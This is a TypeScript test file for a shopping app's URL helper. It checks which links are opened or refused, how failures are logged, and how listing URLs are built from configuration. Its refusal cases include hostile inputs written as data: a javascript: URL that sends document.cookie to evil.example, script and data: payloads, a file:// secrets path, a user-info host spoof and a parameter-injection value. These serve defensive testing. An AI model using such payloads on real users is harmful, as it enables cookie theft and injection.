/*
 * Exercises the shopping link helpers against recording fakes, so that a test can see what reached
 * the platform launcher and the log. One half covers opening a link: which URLs are passed on,
 * which are refused beforehand, and how platform failures turn into false. The other half sets
 * configuration keys and checks the listing page address built from them. The fakes are rebuilt
 * before each test, because assertions compare whole lists of launches and messages.
 */
import { beforeEach, describe, expect, it } from 'vitest';
import type { FakeConfig } from '../../core/config/testing';
import type { RecordingLoggingService } from '../../logger/testing';
import type { FakeUrlLauncher } from '../../platform/device/testing';
import type { HelperContext } from '../../ui-kit/helpers';
import { recordingHelperContext } from '../../ui-kit/helpers/testing';
import { UrlHelper } from './url-helper';

let launcher: FakeUrlLauncher;
let logger: RecordingLoggingService;
let config: FakeConfig;
let context: HelperContext;

// One call supplies the context and the fakes behind it, so what a test sets on `config` or
// `launcher` is what the helper under test meets.
beforeEach(() => {
  ({ logger, config, context, urlLauncher: launcher } = recordingHelperContext());
});

describe('UrlHelper.launchUrl (shopping)', () => {
  it.each([
    'https://dealer.example.com/inventory',
    'tel:+15551234567',
    'sms:5551234567',
    'mailto:sales@dealer.example.com',
    'http://localhost:4173/report',
    'http://dealer.example',
    '  HTTP://dealer.example/inventory',
  ])('opens %s in an external application', async (url) => {
    expect(await UrlHelper.launchUrl(context, url)).toBe(true);
    // The launcher receives the parsed form, not the raw text: surrounding spaces are gone, the
    // scheme is lower-cased and a bare host gains its final slash.
    expect(launcher.launches).toEqual([
      { url: new URL(url).href, mode: 'externalApplication', options: undefined },
    ]);
  });

  // Schemes are compared after parsing, so capitals or a leading space change nothing. The last
  // row is an https URL, yet it is refused for the user info before its host.
  it.each([
    [null],
    [''],
    ['not a url'],
    ['javascript:alert(document.cookie)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['file:///data/data/app/secrets'],
    ['intent://scan/#Intent;scheme=zxing;end'],
    ['JAVASCRIPT:alert(1)'],
    [' javascript:alert(1)'],
    ['Data:text/html,x'],
    ['https://good.com@evil.com'],
  ])('opens nothing for %j', async (url) => {
    expect(await UrlHelper.launchUrl(context, url)).toBe(false);
    expect(launcher.launches).toEqual([]);
    // A refusal is settled before the platform is consulted: not even the can-launch question may
    // be asked.
    expect(launcher.canLaunchQueries).toEqual([]);
  });

  // The log keeps enough to identify the link and no more: a script URL shrinks to its scheme, and
  // a page loses its user info and query, here the token.
  it('logs a refused URL without its query', async () => {
    await UrlHelper.launchUrl(context, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
    await UrlHelper.launchUrl(context, 'https://good.example@evil.example/page?token=abc');
    expect(logger.messages()).toEqual([
      'UrlHelper launchUrl: refused URL: javascript:',
      'UrlHelper launchUrl: refused URL: https://evil.example/page',
    ]);
  });

  it('gives false when the platform cannot open the URL, and its own answer otherwise', async () => {
    launcher.canLaunchAnswer = false;
    expect(await UrlHelper.launchUrl(context, 'tel:5551234567')).toBe(false);
    // Must be checked before the next call, which does reach the launcher and adds to this list.
    expect(launcher.launches).toEqual([]);

    launcher.canLaunchAnswer = true;
    launcher.answers.externalApplication = false;
    expect(await UrlHelper.launchUrl(context, 'tel:5551234567')).toBe(false);

    // An Error as the answer makes the fake launch fail; the helper must resolve with false and
    // log the error rather than reject.
    launcher.answers.externalApplication = new Error('no activity found');
    expect(await UrlHelper.launchUrl(context, 'https://dealer.example.com/')).toBe(false);
    expect(logger.messages().at(-1)).toBe(
      'UrlHelper launchUrl: launch failed for URL: https://dealer.example.com/. Error: Error: no activity found',
    );
  });
});

describe('UrlHelper.getPrivateListingURL (shopping)', () => {
  // Click-type pairs go in first and campaign entries are set over them. "source" therefore keeps
  // its second place but changes from "app" to "override", while "utm_source" and "n" are
  // appended. The logged address has no query.
  it('builds the page from base, extra path, click-type pairs and campaign parameters', () => {
    config
      .set('PRIVATE_MARKETPLACE_BASE_URL', 'private.example.com')
      .set('PRIVATE_MARKETPLACE_EXTRA_URL_PATH_2_0', 'listing/view')
      .set('PRIVATE_MARKETPLACE_CLICK_TYPE_2_0', 'clicktype,listing,source,app')
      .set('PRIVATE_MARKETPLACE_UTM_PARAMS', '{"utm_source":"trn app","source":"override","n":5}');
    expect(UrlHelper.getPrivateListingURL(context, 123)).toBe(
      'https://private.example.com/listing/view/123?clicktype=listing&source=override&utm_source=trn+app&n=5',
    );
    expect(logger.messages()).toEqual(['OV URL: https://private.example.com/listing/view/123']);
  });

  // Pieces are taken two by two and count only from four upwards, so "a,b,c" drops even its
  // complete first pair. Values are encoded, which keeps "x&admin=1" from becoming a second
  // parameter.
  it.each([
    ['three pieces add nothing', 'a,b,c', ''],
    ['four pieces add two', 'a,b,c,d', '?a=b&c=d'],
    ['a later equal key replaces the value', 'a,1,a,2', '?a=2'],
    ['a value with "&" stays one value', 'q,x&admin=1', '?q=x%26admin%3D1'],
  ])('click-type: %s', (_what, clickType, query) => {
    config
      .set('PRIVATE_MARKETPLACE_BASE_URL', 'private.example.com')
      .set('PRIVATE_MARKETPLACE_CLICK_TYPE_2_0', clickType);
    expect(UrlHelper.getPrivateListingURL(context, 7)).toBe(`https://private.example.com/7${query}`);
  });

  // The base must be a bare host, with a port allowed; anything more gives an empty string instead
  // of a page address.
  it.each([
    ['empty', ''],
    ['a URL rather than a host', 'https://private.example.com'],
    ['a host with a path', 'private.example.com/x'],
    ['a host with user info', 'me@evil.example'],
    ['a host with a query', 'private.example.com?x=1'],
  ])('refuses a base that is %s', (_what, base) => {
    config.set('PRIVATE_MARKETPLACE_BASE_URL', base);
    expect(UrlHelper.getPrivateListingURL(context, 7)).toBe('');
  });

  // The extra path is cut at "/" and each piece is encoded on its own, so "?" becomes %3F and
  // cannot start a query. The empty and ".." pieces vanish without removing the word before them.
  it('keeps configured path words inside the path and uses the page scheme for a loopback host', () => {
    config
      .set('PRIVATE_MARKETPLACE_BASE_URL', 'localhost:4173')
      .set('PRIVATE_MARKETPLACE_EXTRA_URL_PATH_2_0', '/private listings?x=1/../');
    // jsdom pages run on http://localhost:3000.
    expect(UrlHelper.getPrivateListingURL(context, 9)).toBe(
      'http://localhost:4173/private%20listings%3Fx%3D1/9',
    );
  });

  // An array parses as JSON but has no named entries, so it is treated like broken text: the page
  // address is still built, just without a query.
  it('ignores campaign parameters that are not a JSON object', () => {
    config
      .set('PRIVATE_MARKETPLACE_BASE_URL', 'private.example.com')
      .set('PRIVATE_MARKETPLACE_UTM_PARAMS', '[1,2]');
    expect(UrlHelper.getPrivateListingURL(context, 1)).toBe('https://private.example.com/1');
    config.set('PRIVATE_MARKETPLACE_UTM_PARAMS', '{not json');
    expect(UrlHelper.getPrivateListingURL(context, 1)).toBe('https://private.example.com/1');
  });
});
